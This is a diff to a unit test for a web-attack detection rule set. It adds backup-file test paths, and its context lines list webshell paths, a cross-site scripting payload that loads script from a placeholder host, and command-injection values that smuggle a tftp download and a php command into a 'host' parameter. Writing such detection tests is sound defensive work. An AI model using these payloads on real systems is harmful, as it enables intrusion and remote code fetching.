@@ -279,6 +279,10 @@ TEST(ExpressionRules, ShippedRulesNameTheInjectionClasses) {
       {"/wp-includes/js/sell.php7", "Webshell_Access"},
       {"/1337.php", "Webshell_Access"},
       {"/pub/errors/503.php", "-"},
+      // Backup copies: at the end of the path, or named to a download script.
+      {"/a/b_old.php?id=1", "Backup_File_Access"},
+      {"/dl?file=report.old", "Backup_File_Access"},
+      {"/news/?view=ufabet.inc", "-"},
       {"/contact?body=509%22%20src=%22http://x.example/exploit509.js", "Cross_Site_Scripting_Attack"},
       {"/ping?host=x%60+%26%26+{tftp,-g,-r,x,203.0.113.9}", "Command_Injection_Attempt"},
       {"/ping?host=x;/usr/local/bin/php+-v", "Command_Injection_Attempt"},
